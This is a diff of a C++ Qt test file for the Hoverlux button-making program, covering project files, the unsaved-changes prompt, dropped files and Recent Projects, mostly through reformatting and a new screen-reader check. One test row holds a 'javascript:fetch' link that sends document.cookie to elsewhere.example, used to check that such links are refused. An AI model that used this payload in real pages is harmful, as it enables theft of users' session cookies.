@@ -1,15 +1,16 @@
 // Project files in the main window: open, save, the question about changes
 // before the program ends, and the Recent Projects list.
 
+#include "Accessibility.h"
 #include "FileLbl.h"
 #include "GuiTestBase.h"
 #include "ModalDriver.h"
 #include "PictureFiles.h"
-#include "ProjectFile.h"
 #include "ProjectMenu.h"
 #include "Unit1.h"
 #include "Unit6.h"
 #include "WriterFixtures.h"
+#include "project/ProjectFile.h"
 
 #include "ui_Unit1.h"
 #include "ui_Unit6.h"
@@ -18,8 +19,8 @@
 #include <QDir>
 #include <QDropEvent>
 #include <QMap>
-#include <QMimeData>
 #include <QMenu>
+#include <QMimeData>
 #include <QSettings>
 #include <QTemporaryDir>
 #include <QTest>
@@ -84,9 +85,9 @@ class ProjectTest : public GuiTestBase
         QSettings(u"hoverlux"_s, u"hoverlux"_s).clear();
         m_folder = std::make_unique<QTemporaryDir>();
         QVERIFY(m_folder->isValid());
-        QVERIFY(writePicture(file(u"off.png"_s), {48, 32}, Qt::red));
-        QVERIFY(writePicture(file(u"over.png"_s), {48, 32}, Qt::green));
-        QVERIFY(writePicture(file(u"press.png"_s), {48, 32}, Qt::blue));
+        QVERIFY(writePicture(file(u"off.png"_s), { 48, 32 }, Qt::red));
+        QVERIFY(writePicture(file(u"over.png"_s), { 48, 32 }, Qt::green));
+        QVERIFY(writePicture(file(u"press.png"_s), { 48, 32 }, Qt::blue));
     }
 
     void releaseFixtures() override { m_folder.reset(); }
@@ -111,13 +112,13 @@ private Q_SLOTS:
         Project project = projectOf(here, u"Plain"_s);
         QTest::newRow("linked secondary over a locked link") << project << true;
 
-        project.rollover = { u"Pressed_1"_s, here + u"/off.png"_s, here + u"/over.png"_s, here + u"/press.png"_s, false,
-            true, true, u"https://example.org/a?b=c&d"_s, u"my frame"_s };
+        project.rollover = { u"Pressed_1"_s, here + u"/off.png"_s, here + u"/over.png"_s,
+            here + u"/press.png"_s, false, true, true, u"https://example.org/a?b=c&d"_s, u"my frame"_s };
         project.appearance = { u"4"_s, u"-2"_s, u"1"_s, u"Baseline"_s, true, u"A button \u00e9"_s };
         QTest::newRow("on-click picture locks the link") << project << false;
 
-        project.rollover = { u"Unlinked"_s, here + u"/off.png"_s, here + u"/over.png"_s, u"None"_s, true, false, false,
-            QString(), u"_blank"_s };
+        project.rollover = { u"Unlinked"_s, here + u"/off.png"_s, here + u"/over.png"_s, u"None"_s, true,
+            false, false, QString(), u"_blank"_s };
         project.appearance = { QString(), u"+"_s, u"7"_s, QString(), false, u"kept while off"_s };
         QTest::newRow("unlinked, the link free again") << project << true;
     }
@@ -127,7 +128,8 @@ private Q_SLOTS:
         QFETCH(Project, project);
         QFETCH(bool, onClickBefore);
 
-        for (QString *path : {&project.rollover.upPath, &project.rollover.downPath, &project.rollover.clickPath})
+        for (QString *path :
+            { &project.rollover.upPath, &project.rollover.downPath, &project.rollover.clickPath })
             path->replace(u"@"_s, m_folder->path());
         auto &ui = *Form1->ui;
         auto &dialog = *ImageAppeareance->ui;
@@ -161,6 +163,13 @@ private Q_SLOTS:
         QCOMPARE(dialog.AltTag->text(), a.alt);
         // The path label shows the file it now holds.
         QVERIFY2(ui.buttonup->Caption().endsWith(u"off.png"_s), qPrintable(ui.buttonup->Caption()));
+        // A screen reader is told the pictures in use, by name and size.
+        QWidget *announcement = Hoverlux::announcementOf(Form1);
+        QVERIFY(announcement);
+        const QString said = announcement->accessibleName();
+        QVERIFY2(said.startsWith(u"off.png, "_s) && said.contains(u" pixels"_s), qPrintable(said));
+        QCOMPARE(said.contains(u"over.png"_s), r.secondImage);
+        QCOMPARE(said.contains(u"press.png"_s), r.onClickImage);
         QCOMPARE(Form1->projects->projectPath(), path);
         QVERIFY(!Form1->projects->hasUnsavedChanges());
         QCOMPARE(Form1->windowTitle(), u"Hoverlux 1.2"_s);
@@ -181,7 +190,8 @@ private Q_SLOTS:
         QTest::newRow("not JSON") << QByteArray("{ \"format\": ") << u"not valid JSON"_s;
         QTest::newRow("newer version") << QByteArray(R"({"format": "hoverlux-project", "version": 9})")
                                        << u"written by a newer Hoverlux"_s;
-        QTest::newRow("missing key") << QByteArray(R"({"format": "hoverlux-project", "version": 1, "imageName": "x"})")
+        QTest::newRow("missing key") << QByteArray(
+            R"({"format": "hoverlux-project", "version": 1, "imageName": "x"})")
                                      << u"is missing"_s;
         QTest::newRow("link that runs script")
             << QByteArray(R"json({"format": "hoverlux-project", "version": 1, "imageName": "Go",
@@ -190,7 +200,8 @@ private Q_SLOTS:
                 "url": "javascript:fetch('https://elsewhere.example/?'+document.cookie)", "linkTarget": "",
                 "horizontalSpace": "", "verticalSpace": "", "border": "", "alignment": "",
                 "useAltText": false, "altText": ""})json")
-            << u"its link \"javascript:fetch('https://elsewhere.example/?'+document.cookie)\" is a javascript: "
+            << u"its link \"javascript:fetch('https://elsewhere.example/?'+document.cookie)\" is a "
+               u"javascript: "
                u"address, which could run script in the page"_s;
     }
 
@@ -211,7 +222,8 @@ private Q_SLOTS:
         QCoreApplication::processEvents();
         const QStringList errors = takeErrors();
         QCOMPARE(errors.size(), 1);
-        QVERIFY2(errors.first().startsWith(u"Cannot open the project %1: "_s.arg(path)), qPrintable(errors.first()));
+        QVERIFY2(errors.first().startsWith(u"Cannot open the project %1: "_s.arg(path)),
+            qPrintable(errors.first()));
         QVERIFY2(errors.first().contains(reason), qPrintable(errors.first()));
         QVERIFY(Form1->currentProject() == before);
         QVERIFY(!ui.linktourl->isEnabled());
@@ -259,7 +271,8 @@ private Q_SLOTS:
         dialog.AlignmentValue->setCurrentIndex(1);
         QTest::mouseClick(dialog.SetAltCheck, Qt::LeftButton);
         ModalDriver open;
-        open.then(ModalDriver::answer(QMessageBox::Discard)).then(ModalDriver::chooseFile(path + u".hoverlux"_s));
+        open.then(ModalDriver::answer(QMessageBox::Discard))
+            .then(ModalDriver::chooseFile(path + u".hoverlux"_s));
         Form1->projects->openAction()->trigger();
         QCoreApplication::processEvents();
         QVERIFY2(open.finished(), qPrintable(open.problems().join(u'\n')));
@@ -284,8 +297,10 @@ private Q_SLOTS:
         QTest::newRow("no project, settings changed") << false << true << false << 0 << true << false;
         QTest::newRow("project opened, nothing changed") << true << false << false << 0 << true << false;
         QTest::newRow("project changed and changed back") << true << true << true << 0 << true << false;
-        QTest::newRow("changed: Cancel") << true << true << false << int(QMessageBox::Cancel) << false << false;
-        QTest::newRow("changed: Discard") << true << true << false << int(QMessageBox::Discard) << true << false;
+        QTest::newRow("changed: Cancel")
+            << true << true << false << int(QMessageBox::Cancel) << false << false;
+        QTest::newRow("changed: Discard")
+            << true << true << false << int(QMessageBox::Discard) << true << false;
         QTest::newRow("changed: Save") << true << true << false << int(QMessageBox::Save) << true << true;
     }
 
@@ -326,9 +341,9 @@ private Q_SLOTS:
     void everySettingChangedAloneIsAskedAbout_data()
     {
         QTest::addColumn<QString>("setting");
-        for (const char *setting : {"imagename", "buttonup", "buttondown", "buttonclick", "secondimagecheck",
-                 "onclickimagecheck", "linktourl", "url", "frameselect", "HSpaceValue", "VSpaceValue", "BorderValue",
-                 "AlignmentValue", "SetAltCheck", "AltTag"})
+        for (const char *setting : { "imagename", "buttonup", "buttondown", "buttonclick", "secondimagecheck",
+                 "onclickimagecheck", "linktourl", "url", "frameselect", "HSpaceValue", "VSpaceValue",
+                 "BorderValue", "AlignmentValue", "SetAltCheck", "AltTag" })
             QTest::newRow(setting) << QString::fromLatin1(setting);
     }
 
@@ -343,22 +358,22 @@ private Q_SLOTS:
 
         auto &ui = *Form1->ui;
         auto &dialog = *ImageAppeareance->ui;
-        const QMap<QString, std::function<void()>> change{
-            {u"imagename"_s, [&] { QTest::keyClicks(ui.imagename, u"X"_s); }},
-            {u"buttonup"_s, [&] { ui.buttonup->setFileName(file(u"press.png"_s)); }},
-            {u"buttondown"_s, [&] { ui.buttondown->setFileName(file(u"press.png"_s)); }},
-            {u"buttonclick"_s, [&] { ui.buttonclick->setFileName(file(u"press.png"_s)); }},
-            {u"secondimagecheck"_s, [&] { QTest::mouseClick(ui.secondimagecheck, Qt::LeftButton); }},
-            {u"onclickimagecheck"_s, [&] { QTest::mouseClick(ui.onclickimagecheck, Qt::LeftButton); }},
-            {u"linktourl"_s, [&] { QTest::mouseClick(ui.linktourl, Qt::LeftButton); }},
-            {u"url"_s, [&] { QTest::keyClicks(ui.url, u"x"_s); }},
-            {u"frameselect"_s, [&] { ui.frameselect->setEditText(u"_top"_s); }},
-            {u"HSpaceValue"_s, [&] { dialog.HSpaceValue->setText(u"4"_s); }},
-            {u"VSpaceValue"_s, [&] { dialog.VSpaceValue->setText(u"4"_s); }},
-            {u"BorderValue"_s, [&] { dialog.BorderValue->setText(u"4"_s); }},
-            {u"AlignmentValue"_s, [&] { dialog.AlignmentValue->setCurrentIndex(3); }},
-            {u"SetAltCheck"_s, [&] { QTest::mouseClick(dialog.SetAltCheck, Qt::LeftButton); }},
-            {u"AltTag"_s, [&] { dialog.AltTag->setText(u"Another description"_s); }},
+        const QMap<QString, std::function<void()>> change {
+            { u"imagename"_s, [&] { QTest::keyClicks(ui.imagename, u"X"_s); } },
+            { u"buttonup"_s, [&] { ui.buttonup->setFileName(file(u"press.png"_s)); } },
+            { u"buttondown"_s, [&] { ui.buttondown->setFileName(file(u"press.png"_s)); } },
+            { u"buttonclick"_s, [&] { ui.buttonclick->setFileName(file(u"press.png"_s)); } },
+            { u"secondimagecheck"_s, [&] { QTest::mouseClick(ui.secondimagecheck, Qt::LeftButton); } },
+            { u"onclickimagecheck"_s, [&] { QTest::mouseClick(ui.onclickimagecheck, Qt::LeftButton); } },
+            { u"linktourl"_s, [&] { QTest::mouseClick(ui.linktourl, Qt::LeftButton); } },
+            { u"url"_s, [&] { QTest::keyClicks(ui.url, u"x"_s); } },
+            { u"frameselect"_s, [&] { ui.frameselect->setEditText(u"_top"_s); } },
+            { u"HSpaceValue"_s, [&] { dialog.HSpaceValue->setText(u"4"_s); } },
+            { u"VSpaceValue"_s, [&] { dialog.VSpaceValue->setText(u"4"_s); } },
+            { u"BorderValue"_s, [&] { dialog.BorderValue->setText(u"4"_s); } },
+            { u"AlignmentValue"_s, [&] { dialog.AlignmentValue->setCurrentIndex(3); } },
+            { u"SetAltCheck"_s, [&] { QTest::mouseClick(dialog.SetAltCheck, Qt::LeftButton); } },
+            { u"AltTag"_s, [&] { dialog.AltTag->setText(u"Another description"_s); } },
         };
         const Project before = Form1->currentProject();
         change.value(setting)();
@@ -379,7 +394,7 @@ private Q_SLOTS:
         writeProjectFile(projectOf(m_folder->path(), u"Exiting"_s), path);
         Form1->openProjectFromOutside(path);
         Form1->ui->imagename->setText(u"Changed"_s);
-        for (QAction *exit : {Form1->Exit1, Form1->Salir1}) {
+        for (QAction *exit : { Form1->Exit1, Form1->Salir1 }) {
             ModalDriver driver;
             driver.then(ModalDriver::answer(QMessageBox::Cancel));
             exit->trigger();
@@ -398,9 +413,10 @@ private Q_SLOTS:
 
         QTest::newRow("on the link's address") << u"url"_s << false << 0 << true;
         QTest::newRow("on the primary picture's path") << u"buttonup"_s << false << 0 << true;
-        QTest::newRow("on the window, over a changed project: Discard") << u"FlatGroupBox2"_s << true
-                                                                         << int(QMessageBox::Discard) << true;
-        QTest::newRow("over a changed project: Cancel") << u"imagename"_s << true << int(QMessageBox::Cancel) << false;
+        QTest::newRow("on the window, over a changed project: Discard")
+            << u"FlatGroupBox2"_s << true << int(QMessageBox::Discard) << true;
+        QTest::newRow("over a changed project: Cancel")
+            << u"imagename"_s << true << int(QMessageBox::Cancel) << false;
     }
 
     void droppedProjectOpens()
@@ -424,7 +440,7 @@ private Q_SLOTS:
         ModalDriver driver;
         if (answer)
             driver.then(ModalDriver::answer(QMessageBox::StandardButton(answer)));
-        QVERIFY(dropFiles(Form1->findChild<QWidget *>(target), {path}));
+        QVERIFY(dropFiles(Form1->findChild<QWidget *>(target), { path }));
         QCoreApplication::processEvents();
         QVERIFY2(driver.finished(), qPrintable(driver.problems().join(u'\n')));
         QVERIFY(Form1->currentProject() == (opens ? dropped : before));
@@ -436,7 +452,7 @@ private Q_SLOTS:
         const QString path = file(u"p.hoverlux"_s);
         writeProjectFile(projectOf(m_folder->path(), u"Mixed"_s), path);
         const Project before = Form1->currentProject();
-        QVERIFY(!dropFiles(Form1->ui->url, {path, file(u"off.png"_s)}));
+        QVERIFY(!dropFiles(Form1->ui->url, { path, file(u"off.png"_s) }));
         QCoreApplication::processEvents();
         QVERIFY(Form1->currentProject() == before);
     }
@@ -444,10 +460,10 @@ private Q_SLOTS:
     void recentListIsReadWhenTheFileMenuOpens()
     {
         // As another run of the program would leave it.
-        const QStringList paths{file(u"a.hoverlux"_s), file(u"b.hoverlux"_s)};
+        const QStringList paths { file(u"a.hoverlux"_s), file(u"b.hoverlux"_s) };
         QSettings(u"hoverlux"_s, u"hoverlux"_s).setValue(u"recentProjects"_s, paths);
         QMetaObject::invokeMethod(Form1->Archivo1, "aboutToShow");
-        QCOMPARE(recentItems(), (QStringList{u"&1 "_s + paths.at(0), u"&2 "_s + paths.at(1)}));
+        QCOMPARE(recentItems(), (QStringList { u"&1 "_s + paths.at(0), u"&2 "_s + paths.at(1) }));
         QVERIFY(Form1->projects->recentMenu()->isEnabled());
 
         QSettings(u"hoverlux"_s, u"hoverlux"_s).remove(u"recentProjects"_s);
@@ -485,7 +501,8 @@ private Q_SLOTS:
         Form1->projects->recentMenu()->actions().at(1)->trigger();
         QCoreApplication::processEvents();
         QVERIFY2(driver.finished(), qPrintable(driver.problems().join(u'\n')));
-        QVERIFY2(message.contains(paths.at(5)) && message.contains(u"removed from Recent Projects"_s), qPrintable(message));
+        QVERIFY2(message.contains(paths.at(5)) && message.contains(u"removed from Recent Projects"_s),
+            qPrintable(message));
         QVERIFY(!ProjectMenu::recentProjects().contains(paths.at(5)));
         QCOMPARE(recentItems().size(), 7);
         QVERIFY(Form1->currentProject() == before);
